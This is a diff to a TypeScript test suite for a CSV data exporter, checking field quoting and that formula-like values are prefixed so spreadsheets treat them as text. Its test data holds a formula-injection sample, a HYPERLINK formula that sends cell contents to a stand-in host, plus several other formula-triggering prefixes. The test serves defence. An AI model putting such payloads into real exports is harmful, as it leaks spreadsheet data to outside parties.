@@ -8,6 +8,7 @@ import { parse } from 'csv-parse/sync';
 import type { NewFeedback, NewUser, Store, UserRecord } from '../src/db/store.js';
 import { openStore } from '../src/db/open-store.js';
 import { SERVER_DIR } from '../src/paths.js';
+import { csvRecord, type Cell } from '../src/tools/csv.js';
 import { exportData, type ExportFormat, type ExportKind } from '../src/tools/data-export.js';
 import { tempDir, testDatabase, testStore } from './helpers.js';
 
@@ -29,20 +30,22 @@ async function exported(store: Store, kind: ExportKind, format: ExportFormat, si
   return { count, text: out.text() };
 }
 
-// Values a spreadsheet or a naive CSV writer gets wrong.
-const AWKWARD = [
-  'Verma, Asha',
-  'Asha "Ash" Verma',
-  'line one\nline two\r\nline three',
-  'Śatāvarī — 漢字 😀',
-  '=HYPERLINK("http://x.example/?"&A1,"click")',
-  '+91 98765 43210',
-  '-2+3',
-  '@SUM(A1:A2)',
-  '\tindented',
-  '\rcarriage',
-  'plain',
+// Values a spreadsheet or a naive CSV writer gets wrong, and each as a CSV cell holds it.
+const CASES: [stored: string, inCsv: string][] = [
+  ['Verma, Asha', 'Verma, Asha'],
+  ['Asha "Ash" Verma', 'Asha "Ash" Verma'],
+  ['line one\nline two\r\nline three', 'line one\nline two\r\nline three'],
+  ['one\rtwo', 'one\rtwo'],
+  ['Śatāvarī — 漢字 😀', 'Śatāvarī — 漢字 😀'],
+  ['=HYPERLINK("http://x.example/?"&A1,"click")', `'=HYPERLINK("http://x.example/?"&A1,"click")`],
+  ['+91 98765 43210', "'+91 98765 43210"],
+  ['-2+3', "'-2+3"],
+  ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
+  ['\tindented', "'\tindented"],
+  ['\rcarriage', "'\rcarriage"],
+  ['plain', 'plain'],
 ];
+const AWKWARD = CASES.map(([stored]) => stored);
 
 function user(i: number, name: string): NewUser {
   return {
@@ -73,9 +76,6 @@ function feedback(userId: number, text: string): NewFeedback {
   };
 }
 
-/** How a spreadsheet-safe export writes a stored text. */
-const inert = (text: string) => (/^[=+\-@\t\r]/.test(text) ? `'${text}` : text);
-
 async function filledStore(t: Parameters<typeof testStore>[0]): Promise<Store> {
   const store = await testStore(t);
   for (const [i, text] of AWKWARD.entries()) {
@@ -87,16 +87,34 @@ async function filledStore(t: Parameters<typeof testStore>[0]): Promise<Store> {
 }
 
 describe('data export', () => {
+  it('writes a record field by field: quoted when it holds a quote, a comma or any line break', () => {
+    const FIELDS: [value: Cell, raw: string][] = [
+      ['plain', 'plain'],
+      ['a,b', '"a,b"'],
+      ['say "hi"', '"say ""hi"""'],
+      ['one\ntwo', '"one\ntwo"'],
+      ['one\rtwo', '"one\rtwo"'],
+      ['one\r\ntwo', '"one\r\ntwo"'],
+      ['\rcarriage', `"'\rcarriage"`],
+      ['=1+1', "'=1+1"],
+      [42, '42'],
+      [null, ''],
+    ];
+    assert.equal(csvRecord(FIELDS.map(([value]) => value)), `${FIELDS.map(([, raw]) => raw).join(',')}\r\n`);
+  });
+
   it('writes users and feedback as CSV that parses back to what was stored, formulas made inert', async (t) => {
     const store = await filledStore(t);
 
     const users = await exported(store, 'registrations', 'csv');
     assert.equal(users.count, AWKWARD.length);
     assert.ok(users.text.endsWith('\r\n'));
+    // A reader that ends records at a bare carriage return would cut this one in two.
+    assert.ok(users.text.includes(',"one\rtwo",'), 'a bare carriage return is quoted');
     const userRows = parse(users.text, { columns: true }) as Record<string, string>[];
     assert.deepEqual(
       userRows.map((row) => row.name),
-      AWKWARD.map(inert),
+      CASES.map(([, inCsv]) => inCsv),
     );
     assert.deepEqual(Object.keys(userRows[0]!), [
       'id',
@@ -121,11 +139,11 @@ describe('data export', () => {
     const notes = await exported(store, 'feedback', 'csv');
     const noteRows = parse(notes.text, { columns: true }) as Record<string, string>[];
     assert.equal(noteRows.length, AWKWARD.length);
-    for (const [i, text] of AWKWARD.entries()) {
+    for (const [i, [, text]] of CASES.entries()) {
       const row = noteRows[i]!;
       assert.deepEqual(
         [row.user_id, row.message, row.name, row.mobile, row.country, row.city, row.ratings, row.age],
-        [String(i + 1), inert(text), inert(text), inert(text), inert(text), inert(text), '3', '34'],
+        [String(i + 1), text, text, text, text, text, '3', '34'],
       );
       assert.deepEqual([row.qualificaton, row.state, row.district], ['Post Graduate', 'null', '']);
     }
